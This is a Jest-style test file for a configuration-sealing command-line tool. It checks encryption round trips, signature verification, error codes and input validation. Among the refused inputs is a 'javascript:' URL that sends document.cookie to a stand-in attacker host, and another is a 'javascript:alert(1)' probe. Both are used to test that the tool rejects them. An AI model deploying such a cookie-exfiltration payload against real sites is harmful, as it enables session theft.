import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { sealEnvelope } from '../../src/config/envelope';
import { encodeUtf8 } from '../../src/config/utf8';
import { TEST_DOCUMENT } from '../../src/testing/configDocument';
import { main, type Io } from './main';

/**
 * 32 characters, with a 16-character vector below: the lengths the tool demands. The setup cases
 * depart from these.
 */
const KEY = 'cli-test-key-0123456789abcdefghi';
const IV = 'cli-test-iv-0123';
const env = { KAVORA_ENVELOPE_KEY: KEY, KAVORA_ENVELOPE_IV: IV };
const doc = TEST_DOCUMENT;

/**
 * `over` replaces the whole environment rather than adding to it, so a variable left out of it is
 * unset for the command.
 */
async function run(argv: string[], files: Record<string, string>, over: Record<string, string | undefined> = env) {
  let out = '';
  let err = '';
  const io: Io = {
    stdout: { write: (s: string) => (out += s) },
    stderr: { write: (s: string) => (err += s) },
    env: over,
    // A name that is not in `files` throws, which the tool reports as unreadable input, status 66.
    readFile: (p) => {
      if (!(p in files)) throw new Error(`no file ${p}`);
      return encodeUtf8(files[p]);
    },
  };
  const code = await main(argv, io);
  return { code, out, err };
}

describe('kavora-config seal and open', () => {
  it('round-trips a Persian document exactly, with fresh fillers each time', async () => {
    const text = JSON.stringify(doc);
    const a = await run(['seal', 'doc.json'], { 'doc.json': text + '\n' });
    const b = await run(['seal', 'doc.json'], { 'doc.json': text });
    expect(a.code).toBe(0);
    expect(a.out).not.toBe(b.out);
    expect(a.out).not.toMatch(/\s/);
    const opened = await run(['open', 'env'], { env: a.out });
    expect(opened).toMatchObject({ code: 0, out: text + '\n', err: expect.stringMatching(/: not signed/) });
  });

  it.each([
    ['a missing key', { ...doc, telegram: undefined }, /missing key "telegram"/],
    ['a non-string key', { ...doc, version_code: 4 }, /"version_code" is not a string/],
    ['a version that is not a decimal integer', { ...doc, version_code: 'v5' }, /not a decimal integer/],
    ['an array', [doc], /not a JSON object/],
    [
      'a script as the site',
      { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" },
      /url "javascript:.*is not an absolute http\(s\) URL/,
    ],
    [
      'a site whose host label no name server could look up',
      { ...doc, url: `https://xn--${'b'.repeat(100)}.test/` },
      /host label "xn--b+…" is longer than 63 characters/,
    ],
    [
      'an http site for a release build',
      { ...doc, url: 'http://kavora.example/' },
      /url "http:\/\/kavora.example\/" is not https/,
    ],
  ])('refuses to seal %s', async (_n, value, message) => {
    const r = await run(['seal', 'd'], { d: JSON.stringify(value) });
    // 65: the input was refused.
    expect(r.code).toBe(65);
    expect(r.err).toMatch(message);
    expect(r.out).toBe('');
  });

  it.each([
    ['no key', { KAVORA_ENVELOPE_IV: IV }, /KAVORA_ENVELOPE_KEY is not set/],
    ['a short key', { KAVORA_ENVELOPE_KEY: 'short', KAVORA_ENVELOPE_IV: IV }, /KAVORA_ENVELOPE_KEY must be 32/],
    ['a long vector', { KAVORA_ENVELOPE_KEY: KEY, KAVORA_ENVELOPE_IV: IV + 'x' }, /KAVORA_ENVELOPE_IV must be 16/],
  ])('reports %s in one line, without a stack or the key', async (_n, e, message) => {
    const r = await run(['seal', 'd'], { d: JSON.stringify(doc) }, e);
    // 78: the setup is wrong, not the input.
    expect(r.code).toBe(78);
    expect(r.err).toMatch(message);
    expect(r.err.trim().split('\n')).toHaveLength(1);
    expect(r.err).not.toContain(KEY);
  });

  it('prints help and refuses unknown commands', async () => {
    expect((await run(['--help'], {})).out).toMatch(/kavora-config seal \[-o FILE\] \[--apk FILE.apk\] FILE.json/);
    expect((await run(['frobnicate'], {})).code).toBe(64);
    expect((await run([], {})).code).toBe(64);
    expect((await run(['seal'], {})).code).toBe(64);
    expect((await run(['open', 'missing'], {})).code).toBe(66);
    expect((await run(['--help'], {})).out).toMatch(/64 a usage error/);
  });

  it('refuses to open a file larger than a mirror body may be, with a clear message', async () => {
    // One byte over the limit: 1024 * 1024 + 1 = 1048577, as each "x" is one byte in UTF-8.
    const r = await run(['open', 'big'], { big: 'x'.repeat(1024 * 1024 + 1) });
    expect(r.code).toBe(65);
    expect(r.err).toMatch(/big is 1048577 bytes; open reads at most 1048576 bytes .* so it was not opened/);
  });
});

describe('kavora-config open refuses what the app refuses', () => {
  const sealed = (value: unknown, secrets = { key: KEY, iv: IV }) =>
    sealEnvelope(typeof value === 'string' ? value : JSON.stringify(value), secrets);
  const good = sealed(doc);

  it.each<[string, string, string[], RegExp]>([
    ['a body too short to hold the filler', 'tiny', [], /does not unwrap \(body text shorter than 31/],
    ['a line break inside the Base64 text', good.slice(0, 50) + '\n' + good.slice(50), [], /outer Base64/],
    [
      'a byte-order mark before the envelope',
      '\ufeff' + good,
      [],
      /starts with a byte-order mark, which the app keeps/,
    ],
    // Read as Latin-1, as the app reads a body without a charset, "ک" is two characters.
    ['a first character outside ASCII', 'ک' + good.slice(1), [], /does not unwrap/],
    ['a JSON array', sealed([doc]), [], /refuse it: not a JSON object \(top level is an array\);/],
    [
      'a document without version_code',
      sealed({ ...doc, version_code: undefined }),
      [],
      /document unusable: version_code/,
    ],
    [
      'an http site in a release build',
      sealed({ ...doc, url: 'http://site.test/' }),
      [],
      /url "http:\/\/site.test\/" is not https/,
    ],
    ['a script as the site', sealed({ ...doc, url: 'javascript:alert(1)' }), [], /not an absolute http\(s\) URL/],
    ['another key', sealed(doc, { key: 'x'.repeat(32), iv: IV }), [], /AES-256-CBC layer/],
    [
      'another vector of the right length',
      sealed(doc, { key: KEY, iv: 'y'.repeat(16) }),
      [],
      /the vector \(KAVORA_ENVELOPE_IV\) is probably wrong/,
    ],
  ])('%s: status 65, the reason, nothing printed', async (_n, body, extra, reason) => {
    const r = await run(['open', ...extra, 'e'], { e: body });
    expect(r).toMatchObject({ code: 65, out: '' });
    expect(r.err).toMatch(reason);
    // The refusal names the pair it opened with, to compare with the build's.
    expect(r.err).toMatch(/; opened with envelope fingerprint [0-9a-f]{4}-[0-9a-f]{4}-[0-9a-f]{4} \(of /);
    expect(r.err.trim().split('\n')).toHaveLength(1);
  });

  it('reads the file as Latin-1 unless told its charset, as the app reads a body', async () => {
    // "é" as UTF-8 is two Latin-1 characters: the Base64 text then starts one character late.
    const body = 'é' + good.slice(1);
    expect((await run(['open', 'e'], { e: body })).code).toBe(65);
    expect(await run(['open', '--charset', 'utf-8', 'e'], { e: body })).toMatchObject({ code: 0 });
    expect((await run(['open', '--charset', 'us-ascii', 'e'], { e: body })).err).toMatch(
      /not text \(body is not US-ASCII/,
    );
    expect((await run(['open', '--charset'], {})).code).toBe(64);
  });

  it('takes an http site under KAVORA_PREVIEW=1, as a preview build does', async () => {
    const r = await run(
      ['open', 'e'],
      { e: sealed({ ...doc, url: 'http://127.0.0.1:8080/' }) },
      { ...env, KAVORA_PREVIEW: '1' },
    );
    expect(r.code).toBe(0);
  });
});

describe('seal -o', () => {
  it('writes the file only when sealing succeeds, and never leaves a temporary file', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'kavora-seal-'));
    const target = path.join(dir, 'app20.json');
    fs.writeFileSync(target, 'the previous envelope');
    const refused = await run(['seal', '-o', target, 'd'], { d: JSON.stringify({ ...doc, url: 'ftp://x/' }) });
    expect(refused.code).toBe(65);
    expect(fs.readFileSync(target, 'utf8')).toBe('the previous envelope');
    const done = await run(['seal', '-o', target, 'd'], { d: JSON.stringify(doc) });
    expect(done).toMatchObject({ code: 0, out: '' });
    const opened = await run(['open', 'e'], { e: fs.readFileSync(target, 'utf8') });
    expect(opened.out).toBe(JSON.stringify(doc) + '\n');
    expect(fs.readdirSync(dir)).toEqual(['app20.json']);
    const unwritable = await run(['seal', '-o', path.join(dir, 'no', 'such', 'f'), 'd'], { d: JSON.stringify(doc) });
    expect(unwritable.code).toBe(73);
    fs.rmSync(dir, { recursive: true });
  });
});

describe('signed documents in the tool', () => {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'kavora-keys-'));
  afterAll(() => fs.rmSync(dir, { recursive: true }));

  async function keygen(name: string) {
    const file = path.join(dir, name);
    const r = await run(['keygen', file], {});
    return { file, r, publicKey: r.out.trim().split('\n').pop()! };
  }

  it('keygen writes a private key only its owner reads, never over a file, and prints the public key last', async () => {
    const { file, r, publicKey } = await keygen('owner.key');
    expect(r.code).toBe(0);
    expect(publicKey).toMatch(/^[0-9a-f]{64}$/);
    expect(fs.statSync(file).mode & 0o777).toBe(0o600);
    const privateKey = JSON.parse(fs.readFileSync(file, 'utf8')).privateKey;
    expect(r.out + r.err).not.toContain(privateKey);
    const again = await run(['keygen', file], {});
    expect(again.code).toBe(73);
    expect(again.err).toMatch(/exists; keygen never writes over a file/);
    expect(JSON.parse(fs.readFileSync(file, 'utf8')).privateKey).toBe(privateKey);
  });

  it('seal signs with the key file; open says whether the copy is signed and refuses what a keyed app refuses', async () => {
    const owner = await keygen('seal.key');
    const other = await keygen('other.key');
    const signing = { ...env, KAVORA_DOCUMENT_SIGNING_KEY_FILE: owner.file };
    const signed = await run(['seal', 'd'], { d: JSON.stringify(doc) }, signing);
    expect(signed.code).toBe(0);
    expect(signed.err).toContain(owner.publicKey);
    const unsigned = (await run(['seal', 'd'], { d: JSON.stringify(doc) })).out;

    const keyed = { ...env, KAVORA_DOCUMENT_PUBLIC_KEY: owner.publicKey };
    const cases: [string, Record<string, string>, number, RegExp][] = [
      [signed.out, keyed, 0, /signed; the signature verifies/],
      [signed.out, env, 0, /signed; not checked/],
      [unsigned, env, 0, /not signed/],
      [unsigned, keyed, 65, /not signed, and KAVORA_DOCUMENT_PUBLIC_KEY asks for a signature/],
      [signed.out, { ...env, KAVORA_DOCUMENT_PUBLIC_KEY: other.publicKey }, 65, /signature does not verify/],
    ];
    for (const [body, e, code, said] of cases) {
      const r = await run(['open', 'e'], { e: body }, e);
      expect([r.code, r.err]).toEqual([code, expect.stringMatching(said)]);
    }
  });

  it('with only the signing key at hand, tells a vector off by one character by the signature', async () => {
    const owner = await keygen('vector.key');
    const withKey = { ...env, KAVORA_DOCUMENT_SIGNING_KEY_FILE: owner.file };
    const sealed = (await run(['seal', 'd'], { d: JSON.stringify(doc) }, withKey)).out;
    const offByOne = { ...withKey, KAVORA_ENVELOPE_IV: IV.slice(0, 15) + String.fromCharCode(IV.charCodeAt(15) ^ 1) };
    expect(await run(['open', 'e'], { e: sealed }, withKey)).toMatchObject({
      code: 0,
      err: expect.stringMatching(/signature verifies with the key of KAVORA_DOCUMENT_SIGNING_KEY_FILE/),
    });
    const wrong = await run(['open', 'e'], { e: sealed }, offByOne);
    expect(wrong).toMatchObject({ code: 65, out: '' });
    expect(wrong.err).toMatch(
      /does not verify with the key of KAVORA_DOCUMENT_SIGNING_KEY_FILE: the vector .* is probably wrong/,
    );
  });

  it('refuses to sign with a key the app was not built with, or with a file that is no key', async () => {
    const owner = await keygen('mismatch.key');
    const other = await keygen('mismatch-other.key');
    const mismatch = await run(
      ['seal', 'd'],
      { d: JSON.stringify(doc) },
      {
        ...env,
        KAVORA_DOCUMENT_SIGNING_KEY_FILE: owner.file,
        KAVORA_DOCUMENT_PUBLIC_KEY: other.publicKey,
      },
    );
    expect(mismatch).toMatchObject({ code: 78, out: '' });
    expect(mismatch.err).toMatch(/is not the one of KAVORA_DOCUMENT_PUBLIC_KEY/);
    const notKey = path.join(dir, 'not.key');
    fs.writeFileSync(notKey, '{}', { mode: 0o600 });
    const r = await run(
      ['seal', 'd'],
      { d: JSON.stringify(doc) },
      { ...env, KAVORA_DOCUMENT_SIGNING_KEY_FILE: notKey },
    );
    expect(r.code).toBe(78);
    expect((await run(['open', 'e'], { e: 'x' }, { ...env, KAVORA_DOCUMENT_PUBLIC_KEY: 'nope' })).code).toBe(78);
  });
});
